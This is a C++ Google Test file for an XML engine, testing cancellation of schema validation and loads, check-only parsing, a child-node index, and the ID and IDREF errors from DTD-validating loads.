// A stopped run leaves a schema validation of a parsed tree within 16
// elements (a smaller tree is validated to its end); a running worker's
// validation goes through the whole tree.
TEST_F(XMLEngineTest, AStoppedRunLeavesASchemaValidationUnderWay) {
  Put("s.xsd",
      "<xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema'><xs:element name='r'><xs:complexType>"
      "<xs:sequence><xs:element name='a' type='xs:integer' maxOccurs='unbounded'/></xs:sequence>"
      "</xs:complexType></xs:element></xs:schema>");
  auto Text = [](int Elements) {
    std::string T = "<r>\n";
    for (int I = 0; I < Elements; ++I) T += I % 500 == 7 ? "<a>x</a>\n" : "<a>1</a>\n";
    return T + "</r>";
  };
  Ref<IXMLDOMSchemaCollection2> S = XMLEngine()->CreateSchemaCache();
  S->add(u"", URL("s.xsd"));
  auto Loaded = [&](int Elements) {
    Ref<IXMLDOMDocument2> D = NewDoc();
    D->_Set_schemas(Ref<IyObject>(S));
    EXPECT_TRUE(LoadText(D, Text(Elements), URL("s.xml")));
    return D;
  };
  const Ref<IXMLDOMDocument2> Big = Loaded(5000), Small = Loaded(10);
  // A schema with ID types: a tree in which no two ID values could be the
  // same is validated as a stream too (a small one runs to its end after
  // the stop, a big one stops); one in which two may repeat goes to the
  // library's own walk, which a stop ends only before it begins.
  Put("id.xsd",
      "<xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema'><xs:element name='r'><xs:complexType>"
      "<xs:sequence><xs:element name='a' maxOccurs='unbounded'><xs:complexType>"
      "<xs:attribute name='id' type='xs:ID'/><xs:attribute name='n' type='xs:integer'/></xs:complexType>"
      "</xs:element></xs:sequence></xs:complexType></xs:element></xs:schema>");
  Ref<IXMLDOMSchemaCollection2> SI = XMLEngine()->CreateSchemaCache();
  SI->add(u"", URL("id.xsd"));
  auto WithIDs = [&](int Elements, bool Repeated) {
    std::string T = "<r>\n";
    for (int I = 0; I < Elements; ++I)
      T += "<a id='k" + std::to_string(I) + "' n='" + (I % 500 == 7 ? "x" : "1") + "'/>\n";
    if (Repeated) T += "<a id=' k3 '/>\n";
    Ref<IXMLDOMDocument2> D = NewDoc();
    D->_Set_schemas(Ref<IyObject>(SI));
    EXPECT_TRUE(LoadText(D, T + "</r>", URL("id.xml")));
    return D;
  };
  const Ref<IXMLDOMDocument2> BigIDs = WithIDs(5000, false), SmallIDs = WithIDs(10, false), Repeats = WithIDs(10, true);
  std::vector<std::string> Outcomes;
  OnWorker([&](TyXYZ30ThreadID ID) {
    auto Try = [&](const char* Name, const std::function<size_t()>& Validate) {
      try {
        Outcomes.push_back(std::string(Name) + ": " + std::to_string(Validate()) + " errors");
      } catch (const CyXYZ30StoppedException&) {
        Outcomes.push_back(std::string(Name) + ": stopped");
      }
    };
    auto ValidateTree = [](const Ref<IXMLDOMDocument2>& D) { return ValidationOutcome(D->validate()).size(); };
    Try("running", [&] { return ValidateTree(Big); });
    Try("running with IDs", [&] { return ValidateTree(BigIDs); });
    Try("running with a repeated ID", [&] { return ValidateTree(Repeats); });
    CyXYZ30::Stop(ID);
    Try("big tree", [&] { return ValidateTree(Big); });
    Try("small tree", [&] { return ValidateTree(Small); });
    Try("big tree with IDs", [&] { return ValidateTree(BigIDs); });
    Try("small tree with IDs", [&] { return ValidateTree(SmallIDs); });
    Try("a repeated ID", [&] { return ValidateTree(Repeats); });
  });
  EXPECT_EQ(Outcomes, (std::vector<std::string>{"running: 10 errors", "running with IDs: 10 errors",
                                                "running with a repeated ID: 2 errors", "big tree: stopped",
                                                "small tree: 1 errors", "big tree with IDs: stopped",
                                                "small tree with IDs: 1 errors", "a repeated ID: stopped"}));
}

// A worker's load validates on a thread of its own while the parse builds
// the tree. A stop at any moment (in the parse, with the validation behind
// it, or in the validation's tail after the parse) ends the load with the
// stop, and the document holds nothing of it; a load that was not stopped
// reports every error. Validating each text against a pattern makes the
// validation slower than the parse, so that the parse waits for it and
// stops land in its tail too.
TEST_F(XMLEngineTest, AStoppedRunLeavesAValidatingLoadAtAnyMoment) {
  const Ref<IXMLDOMSchemaCollection2> S =
      CacheOf("p.xsd",
              "<xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema'><xs:element name='r'><xs:complexType>"
              "<xs:sequence><xs:element name='a' maxOccurs='unbounded'><xs:simpleType><xs:restriction base='xs:string'>"
              "<xs:pattern value='([0-9]+[.-])*[0-9]+'/></xs:restriction></xs:simpleType></xs:element></xs:sequence>"
              "</xs:complexType></xs:element></xs:schema>");
  std::string Text = "<r>\n", Value;
  for (int I = 0; I < 16; ++I) Value += "10.20-";
  int Invalid = 0;
  for (int I = 0; I < 40000; ++I) {
    const bool Bad = I % 4000 == 3999;
    Invalid += Bad;
    Text += "<a>" + Value + (Bad ? "x" : "30") + "</a>\n";
  }
  Text += "</r>";
  // The stops come at parts of the time a whole load took (the first load,
  // not stopped): from the start to past its end.
  std::vector<std::string> Outcomes;
  std::chrono::steady_clock::duration Whole{};
  for (const double Part : {-1.0, 0.0, 0.1, 0.3, 0.5, 0.7, 0.8, 0.9, 0.95, 1.0, 1.2, 2.0}) {
    OnWorker([&](TyXYZ30ThreadID ID) {
      std::thread Stopper;
      const auto Begin = std::chrono::steady_clock::now();
      if (Part >= 0)
        Stopper = std::thread([ID, Delay = std::chrono::duration_cast<std::chrono::microseconds>(Whole * Part)] {
          std::this_thread::sleep_for(Delay);
          CyXYZ30::Stop(ID);
        });
      Ref<IXMLDOMDocument2> D = NewDoc(false, true);
      D->_Set_schemas(Ref<IyObject>(S));
      std::string Outcome;
      try {
        EXPECT_FALSE(LoadText(D, Text, URL("p.xml")));
        const Ref<IXMLDOMParseErrorCollection> All = Err(D)->Get_allErrors();
        Outcome = std::to_string(All->Get_length()) + " errors, the last " +
                  U8(All->Get_item(All->Get_length() - 1)->Get_errorXPath());
      } catch (const CyXYZ30StoppedException&) {
        Outcome = "stopped";
        EXPECT_FALSE(D->Get_documentElement());
      }
      if (Part < 0) Whole = std::chrono::steady_clock::now() - Begin;
      if (Stopper.joinable()) Stopper.join();
      Outcomes.push_back(Outcome);
    });
  }
  const std::string All = std::to_string(Invalid) + " errors, the last /r/a[40000]";
  ASSERT_EQ(Outcomes.front(), All);
  EXPECT_EQ(Outcomes[1], "stopped");
  for (const std::string& O : Outcomes) EXPECT_TRUE(O == All || O == "stopped") << O;
}

// A stopped run's load raises the stop, never a failed document, whether
// the stop was raised by the stream half-way or seen by the parse after a
// whole read (the bytes, 2 MB, are then freed off the worker).
TEST_F(XMLEngineTest, AStoppedLoadRaisesTheStop) {
  std::string Text = "<r>\n";
  while (Text.size() < (size_t(2) << 20)) Text += "<a>1</a>\n";
  Text += "</r>";
  // A stream over Text that raises the stop once it has given Limit bytes.
  class TyStoppingStream final : public CyObject, public virtual IyInputStream {
   public:
    TyStoppingStream(const std::string& Text, size_t Limit) : _Text(Text), _Limit(Limit) {}
    Int64 Read(void* P, Int64 Count) override {
      if (_At >= _Limit && _At < _Text.size()) throw CyXYZ30StoppedException();
      const size_t N = std::min<size_t>(size_t(Count), _Text.size() - _At);
      std::memcpy(P, _Text.data() + _At, N);
      _At += N;
      return Int64(N);
    }

   private:
    const std::string& _Text;
    size_t _Limit, _At = 0;
  };
  struct TyCase {
    const char* Name;
    size_t Limit;
    bool StopFirst;
  };
  for (const TyCase& C :
       {TyCase{"stopped in the read", size_t(3) << 19, false}, TyCase{"stopped before the parse", Text.size(), true}}) {
    SCOPED_TRACE(C.Name);
    OnWorker([&](TyXYZ30ThreadID ID) {
      if (C.StopFirst) CyXYZ30::Stop(ID);
      const Ref<IXMLDOMDocument2> D = NewDoc();
      bool Stopped = false;
      try {
        XMLEngine()->Load(D, New<TyStoppingStream>(Text, C.Limit), TyXMLLoadPolicy{URL("big.xml"), u""});
      } catch (const CyXYZ30StoppedException&) {
        Stopped = true;
      }
      EXPECT_TRUE(Stopped);
      // The document holds no outcome of the stopped load.
      EXPECT_FALSE(D->Get_documentElement());
    });
  }
}

// A load that only checks: the outcome and the parse error of a full load
// of the same bytes, with no tree kept.
TEST_F(XMLEngineTest, ACheckOnlyLoadReportsWhatAFullLoadReportsAndKeepsNoTree) {
  Put("c.dtd", "<!ELEMENT r ANY><!ATTLIST r d CDATA 'x'><!ENTITY e '<a>&amp;</a>'>");
  Put("t.txt", "<b/>");
  // Past 1 MB the parser reads through its callback: the error at the end
  // of a large document is found the same way.
  std::string Large = "<r>";
  while (Large.size() < (size_t(3) << 20)) Large += "<a x=\"1\">text &amp; more<![CDATA[<]]><!--c--><?p d?></a>\n";
  std::string Deep;
  for (int I = 0; I < 300; ++I) Deep += "<a>";
  struct TyCase {
    const char* Name;
    std::string Text;
    bool Resolve;
  } Cases[] = {
      {"well-formed, internal subset", "<!DOCTYPE r [<!ENTITY e '<a>x</a>'>]>\n<r>&e;&e;<!--c--><?p?><![CDATA[x]]></r>",
       false},
      {"external DTD and its entity", "<!DOCTYPE r SYSTEM \"c.dtd\">\n<r>&e;</r>", true},
      {"external entity", "<!DOCTYPE r [<!ENTITY t SYSTEM \"t.txt\">]><r>&t;</r>", true},
      {"missing DTD", "<!DOCTYPE r SYSTEM \"missing.dtd\"><r/>", true},
      {"mismatched tag", "<r>\n<a>abc</b></r>", false},
      {"undeclared entity", "<r>\n&nope;</r>", false},
      {"entity not well-formed", "<!DOCTYPE r [<!ENTITY e '<a>'>]>\n<r>&e;</r>", false},
      {"undeclared prefix", "<r>\n<p:a/></r>", false},
      {"one expanded name twice", "<r xmlns:p=\"urn:a\" xmlns:q=\"urn:a\">\n<a p:b=\"1\" q:b=\"2\"/></r>", false},
      {"duplicate attribute", "<r>\n<a b='1' b='2'/></r>", false},
      {"empty", "", false},
      {"text after the root", "<r/>\nx", false},
      {"too deep", Deep, false},
      {"large, well-formed", Large + "</r>", false},
      {"large, open at the end", Large + "<a>", false},
  };
  for (const TyCase& C : Cases) {
    SCOPED_TRACE(C.Name);
    Ref<IXMLDOMDocument2> Full = NewDoc(C.Resolve);
    Ref<IXMLDOMDocument2> Check = NewDoc(C.Resolve);
    QueryOrRaise<IXMLDOMDocumentCheckOnly>(Check)->Set_checkOnly(true);
    const bool FullOK = LoadText(Full, C.Text, URL("c.xml"));
    ASSERT_EQ(LoadText(Check, C.Text, URL("c.xml")), FullOK);
    EXPECT_FALSE(Check->Get_documentElement());
    if (FullOK) continue;
    EXPECT_EQ(Err(Check)->Get_errorCode(), Err(Full)->Get_errorCode());
    EXPECT_EQ(CharToUTF8Lenient(Err(Check)->Get_reason()), CharToUTF8Lenient(Err(Full)->Get_reason()));
    EXPECT_EQ(Err(Check)->Get_line(), Err(Full)->Get_line());
    EXPECT_EQ(Err(Check)->Get_linepos(), Err(Full)->Get_linepos());
    EXPECT_EQ(Err(Check)->Get_allErrors()->Get_length(), Err(Full)->Get_allErrors()->Get_length());
  }
  // With validateOnParse the load reads its tree: the request has no effect.
  Put("v.dtd", "<!ELEMENT r (#PCDATA)><!ENTITY e 'ext'>");
  Ref<IXMLDOMDocument2> D = NewDoc(true, true);
  QueryOrRaise<IXMLDOMDocumentCheckOnly>(D)->Set_checkOnly(true);
  ASSERT_TRUE(LoadText(D, "<!DOCTYPE r SYSTEM \"v.dtd\">\n<r>&e;</r>", URL("v.xml")));
  EXPECT_EQ(D->Get_documentElement()->Get_text(), u"ext");
}

// The Wanted-th child of Parent that an address lookup counts, found along
// the siblings, and its place among all of them (nil and -1 beyond).
std::pair<Ref<IXMLDOMNode>, Integer> CountedByWalk(const Ref<IXMLDOMNode>& Parent, Integer Wanted) {
  Integer Seen = 0, Position = 0;
  for (Ref<IXMLDOMNode> C = Parent->Get_firstChild(); C; C = C->Get_nextSibling(), ++Position) {
    const TyDOMNodeType T = C->Get_nodeType();
    if (T != NODE_TEXT && T != NODE_DOCUMENT_TYPE && ++Seen == Wanted) return {C, Position};
  }
  return {nullptr, -1};
}

void ExpectIndexMatchesWalk(const Ref<IXMLDOMNode>& Parent, std::initializer_list<Integer> Wanted) {
  for (Integer W : Wanted) {
    Integer Position = -2;
    const Ref<IXMLDOMNode> Got = QueryOrRaise<IyXMLDOMChildIndex>(Parent)->CountedChild(W, Position);
    const auto [Expected, ExpectedPosition] = CountedByWalk(Parent, W);
    EXPECT_EQ(Got.Identity(), Expected.Identity()) << "wanted " << W;
    EXPECT_EQ(Position, ExpectedPosition) << "wanted " << W;
  }
}

TEST_F(XMLEngineTest, CountedChildrenComeFromAnIndexThatFollowsChanges) {
  // 100 groups of five children, four of them counted (not the text).
  std::string Text = "<r>";
  for (int I = 0; I < 100; ++I) Text += "<e/>t<!--c--><?p d?><![CDATA[x]]>";
  Text += "</r>";
  const Ref<IXMLDOMDocument2> D = NewDoc(false, false, true);
  ASSERT_TRUE(LoadText(D, Text, u""));
  const Ref<IXMLDOMNode> Root = D->Get_documentElement();
  const auto Table = {0, 1, 2, 3, 4, 5, 199, 399, 400, 401};
  ExpectIndexMatchesWalk(Root, Table);
  // The index is dropped when children are unlinked, linked or replaced.
  Root->removeChild(Root->Get_firstChild());
  ExpectIndexMatchesWalk(Root, Table);
  Root->insertBefore(D->createComment(u"new"), TyDOMVariant(Ref<IyObject>(CountedByWalk(Root, 10).first)));
  ExpectIndexMatchesWalk(Root, Table);
  // A child moved in from another document leaves that document's index.
  const Ref<IXMLDOMDocument2> Other = NewDoc(false, false, true);
  ASSERT_TRUE(LoadText(Other, Text, u""));
  const Ref<IXMLDOMNode> OtherRoot = Other->Get_documentElement();
  ExpectIndexMatchesWalk(OtherRoot, {1, 2});
  Root->appendChild(OtherRoot->Get_firstChild());
  ExpectIndexMatchesWalk(OtherRoot, {1, 2, 400});
  ExpectIndexMatchesWalk(Root, {400, 401, 402});
  Root->Set_text(u"only text");
  ExpectIndexMatchesWalk(Root, {1});

  // The address lookup goes through the index and names each level's place,
  // down to the node it returns: for a text address the text beside the
  // last child reached (e, the 397th, at 495) or, where none is there, the
  // parent.
  ASSERT_TRUE(LoadText(D, Text, u""));
  struct TyLookup {
    Integer Last;
    bool IsText;
    const char16_t* Name;
    std::vector<Integer> Positions;
  };
  for (const TyLookup& C : {TyLookup{399, false, u"p", {0, 498}}, TyLookup{397, true, u"#text", {0, 496}},
                            TyLookup{399, true, u"r", {0}}}) {
    std::vector<Integer> Positions;
    std::vector<Ref<IXMLDOMNode>> Nodes;
    const Ref<IyFastIntegerList> L = New<CyFastIntegerList>();
    L->InsertAtEnd(1);
    L->InsertAtEnd(C.Last);
    const Ref<IXMLDOMNode> Found =
        XMLDOMNodeFromXMLAddress(D, New<CyXMLAddress>(L, true, C.IsText, false), false, &Positions, &Nodes);
    ASSERT_TRUE(Found);
    EXPECT_EQ(Found->Get_nodeName(), C.Name);
    EXPECT_EQ(Positions, C.Positions) << C.Last << (C.IsText ? " (text)" : "");
    ASSERT_EQ(Nodes.size(), C.Positions.size()) << C.Last;
    EXPECT_EQ(Nodes.back().Identity(), Found.Identity()) << "the chain ends on the node found";
  }
}

// A load that validates by the document's DTD reports, for each document,
// exactly these errors (code, place, path, URL, reason, key, parameters) in
// this order, on the main thread and on a runner's worker; a valid one
// keeps a table of its IDs that finds their elements, as does a document
// without a DTD for its xml:id attributes.
TEST_F(XMLEngineTest, ADTDValidatingLoadReportsItsIDErrorsAndKeepsItsIDTable) {
  const std::string Subset =
      "<!DOCTYPE r [\n<!ELEMENT r (e)*><!ELEMENT e (#PCDATA|e)*>\n"
      "<!ATTLIST e id ID #IMPLIED to IDREF #IMPLIED all IDREFS #IMPLIED name CDATA #IMPLIED>\n"
      "<!ENTITY v 'a'><!ENTITY part '<e id=\"p\"/>'>\n]>\n";
  Put("ids.dtd",
      "<!ELEMENT r (e|f)*><!ELEMENT e EMPTY><!ELEMENT f EMPTY><!ATTLIST e id ID #IMPLIED to IDREF 'dflt'>"
      "<!ATTLIST f xml:id ID #IMPLIED to IDREF #IMPLIED>");
  struct TyCase {
    const char* Name;
    std::string Text;
    bool Resolve;
    std::vector<std::string> Errors;
    std::vector<const char16_t*> FoundIDs;
    bool ProhibitDTD = false;
  } Cases[] = {
      {"valid",
       Subset + "<r>\n<e id='a'/>\n<e id='b' to='a' all='a b'>&part;</e>\n</r>",
       false,
       {},
       {u"a", u"b", u"p"}},
      {"duplicate ID",
       Subset + "<r>\n<e id='a'/>\n<e id='b'/>\n<e id='a'/>\n</r>",
       false,
       {"-1072898028 9:10 /r/e[3] {}ids.xml ID a already defined\r\n key IDNotUnique [a]",
        "-1072898028 9:2 /r/e[3] {}ids.xml ID a already defined\r\n key IDNotUnique [a]"},
       {}},
      {"IDREF to nothing",
       Subset + "<r>\n<e id='a' to='z'/>\n<e all='a'/>\n</r>",
       false,
       {"-1072898028 7:2 /r/e[1] {}ids.xml IDREF attribute to references an unknown ID \"z\"\r\n key "
        "MSG_ELEMENT_WITH_ID_REQUIRED"},
       {}},
      {"ID on a non-ID attribute",
       Subset + "<r>\n<e name='k'/>\n<e to='k'/>\n<e xml:id='q'/>\n</r>",
       false,
       {"-1072898028 9:2 /r/e[3] {}ids.xml No declaration for attribute id of element e\r\n key "
        "MSG_ATTRIBUTE_NOT_DECLARED [e] [id]",
        "-1072898028 8:2 /r/e[2] {}ids.xml IDREF attribute to references an unknown ID \"k\"\r\n key "
        "MSG_ELEMENT_WITH_ID_REQUIRED"},
       {}},
      {"IDs from entities",
       Subset + "<r>\n<e id='&v;'/>\n<e id='a'>&part;</e>\n&part;\n</r>",
       false,
       {"-1072898028 8:10 /r/e[2] {}ids.xml ID a already defined\r\n key IDNotUnique [a]",
        "-1072898028 8:2 /r/e[2] {}ids.xml ID a already defined\r\n key IDNotUnique [a]",
        "-1072898028 0:0 /r/e[3] {}ids.xml ID p already defined\r\n key IDNotUnique [p]"},
       {}},
      {"ID with blanks, ID no name",
       Subset + "<r>\n<e id=' c '/>\n<e id='c'/>\n<e id='1x'/>\n</r>",
       false,
       {"-1072898028 8:10 /r/e[2] {}ids.xml ID c already defined\r\n key IDNotUnique [c]",
        "-1072898028 8:2 /r/e[2] {}ids.xml ID c already defined\r\n key IDNotUnique [c]",
        "-1072898028 9:2 /r/e[3] {}ids.xml Syntax of value for attribute id of e is not valid\r\n key "
        "MSG_ATTRIBUTE_VALUE_NOT_IN_LIST [e] [id]"},
       {}},
      {"not well-formed after a duplicate",
       Subset + "<r>\n<e id='a'/>\n<e id='a'/>\n<e>\n</r>",
       false,
       {"-1072898028 8:10 /r/e[2] {}ids.xml ID a already defined\r\n key IDNotUnique [a]",
        "-1072896768 10:3  {}ids.xml Opening and ending tag mismatch: e line 9 and r\r\n key ETagRequired",
        "-1072896768 10:5  {}ids.xml Premature end of data in tag r line 6\r\n key ETagRequired"},
       {}},
      {"external DTD, defaults",
       "<!DOCTYPE r SYSTEM \"ids.dtd\">\n<r>\n<e id='dflt'/>\n<f xml:id='x' to='x'/>\n</r>",
       true,
       {},
       {u"dflt", u"x"}},
      {"external DTD, default to nothing",
       "<!DOCTYPE r SYSTEM \"ids.dtd\">\n<r>\n<e id='a'/>\n<f xml:id='a'/>\n</r>",
       true,
       {"-1072898028 4:14 /r/f {}ids.xml ID a already defined\r\n key IDNotUnique [a]",
        "-1072898028 4:2 /r/f {}ids.xml ID a already defined\r\n key IDNotUnique [a]",
        "-1072898028 3:2 /r/e {}ids.xml IDREF attribute to references an unknown ID \"dflt\"\r\n key "
        "MSG_ELEMENT_WITH_ID_REQUIRED"},
       {}},
      {"external DTD, xml:id no name",
       "<!DOCTYPE r SYSTEM \"ids.dtd\">\n<r>\n<e id='dflt'/>\n<f xml:id='1x'/>\n</r>",
       true,
       {"-1072896768 4:15  {}ids.xml xml:id : attribute value 1x is not an NCName\r\n key ",
        "-1072898028 4:2 /r/f {}ids.xml Syntax of value for attribute id of f is not valid\r\n key "
        "MSG_ATTRIBUTE_VALUE_NOT_IN_LIST [f] [id]"},
       {}},
      {"no DTD, xml:id", "<r>\n<e xml:id='k'/>\n</r>", false, {}, {u"k"}},
      {"DTD prohibited, a duplicate",
       Subset + "<r>\n<e id='a'/>\n<e id='a'/>\n</r>",
       false,
       {"-1072898028 8:10 /r/e[2] {}ids.xml ID a already defined\r\n key IDNotUnique [a]",
        "-1072896768 1:1  {}ids.xml DTD is prohibited.\r\n key "},
       {},
       true},
  };
  const std::string File = U8(URL("ids.xml")), Folder = File.substr(0, File.size() - 7);
  for (const TyCase& C : Cases) {
    SCOPED_TRACE(C.Name);
    auto Load = [&] {
      Ref<IXMLDOMDocument2> D = NewDoc(C.Resolve, true);
      if (C.ProhibitDTD) D->setProperty(u"ProhibitDTD", true);
      const bool OK = LoadText(D, C.Text, URL("ids.xml"));
      EXPECT_EQ(OK, C.Errors.empty());
      std::vector<std::string> Found;
      for (const char16_t* ID : C.FoundIDs)
        if (const Ref<IXMLDOMNode> N = D->nodeFromID(ID)) Found.push_back(U8(N->Get_xml()));
      EXPECT_EQ(Found.size(), C.FoundIDs.size()) << "an ID of the document is not found";
      return ValidationOutcome(D->Get_parseError());
    };
    const std::vector<std::string> Main = Load();
    std::vector<std::string> Worker;
    OnWorker([&](TyXYZ30ThreadID) { Worker = Load(); });
    // The errors name the files by the test folder's URL.
    std::vector<std::string> Expected;
    for (std::string E : C.Errors) Expected.push_back(E.replace(E.find("{}"), 2, Folder));
    EXPECT_EQ(Main, Expected);
    EXPECT_EQ(Worker, Expected);
  }
}

}  // namespace
